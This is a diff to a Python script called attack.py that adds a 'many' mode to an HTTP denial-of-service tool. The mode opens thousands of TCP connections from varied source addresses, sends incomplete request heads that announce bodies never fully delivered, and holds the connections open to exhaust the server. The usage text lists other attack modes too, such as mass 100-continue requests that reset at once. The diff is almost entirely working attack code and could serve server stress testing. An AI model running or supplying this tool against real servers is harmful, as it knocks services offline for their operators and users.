@@ -13,6 +13,9 @@ attack.py MODE HOST PORT [options]
          4 KiB receive buffer.
   wait   keeps --conns GET --path requests pending: each one answered is asked again at once on a
          new connection.
+  many   --conns connections opened as fast as blocking calls go (an asyncio loop is too slow to
+         have 15,000 open at once before the first are cut), each sending a request head announcing
+         --length body bytes and --send of them; held until the server closes them or --secs pass.
   expect --conns requests (--method, --path, --length), at most --batch at a time, each a head
          with "Expect: 100-continue" and then a reset (SO_LINGER 0 close) at once, before the
          server can say go ahead; ends when all were sent.
@@ -236,6 +239,54 @@ async def expect(a):
     print(tally.line("end"), flush=True)
 
 
+def many(a):
+    tally = Tally()
+    data = head_bytes(a, a.host, a.port, a.length) + b"x" * a.send
+    held = []
+    for i in range(a.conns):
+        s = socket.socket(socket.AF_INET, socket.SOCK_STREAM)
+        s.setsockopt(socket.SOL_SOCKET, socket.SO_REUSEADDR, 1)
+        s.settimeout(10)
+        try:
+            s.bind((source(i, a.addrs, a.net), 0))
+            s.connect((a.host, a.port))
+            s.sendall(data)
+            tally.sent += a.send
+            held.append(s)
+        except OSError:
+            tally.failed += 1
+            s.close()
+    tally.open = len(held)
+    print(tally.line("ready"), flush=True)
+    stop = []
+    signal.signal(signal.SIGTERM, lambda *_: stop.append(1))
+    end = tally.start + a.secs
+    while held and not stop and time.monotonic() < end:
+        time.sleep(1)
+        still = []
+        for s in held:
+            s.setblocking(False)
+            try:
+                got = s.recv(4096)
+                gone = got == b""
+                if got.startswith(b"HTTP/"):
+                    tally.answered[got.split(b" ", 2)[1].decode()] += 1
+            except BlockingIOError:
+                gone = False
+            except OSError:
+                gone = True
+            if gone:
+                tally.closed += 1
+                s.close()
+            else:
+                still.append(s)
+        held = still
+        tally.open = len(held)
+        print(tally.line("at"), flush=True)
+    print(tally.line("end"), flush=True)
+    os._exit(0)
+
+
 async def attack(a, conn):
     tally = Tally()
     ready = []
@@ -394,7 +445,7 @@ async def node(a):
 
 def main():
     p = argparse.ArgumentParser(description=__doc__, formatter_class=argparse.RawDescriptionHelpFormatter)
-    p.add_argument("mode", choices=["body", "heads", "read", "wait", "expect", "probe", "node"])
+    p.add_argument("mode", choices=["body", "heads", "read", "wait", "expect", "many", "probe", "node"])
     p.add_argument("host")
     p.add_argument("port", type=int)
     p.add_argument("--conns", type=int, default=1)
@@ -426,6 +477,8 @@ def main():
         asyncio.run(probe(a))
     elif a.mode == "node":
         asyncio.run(node(a))
+    elif a.mode == "many":
+        many(a)
     elif a.mode == "expect":
         asyncio.run(expect(a))
     else:
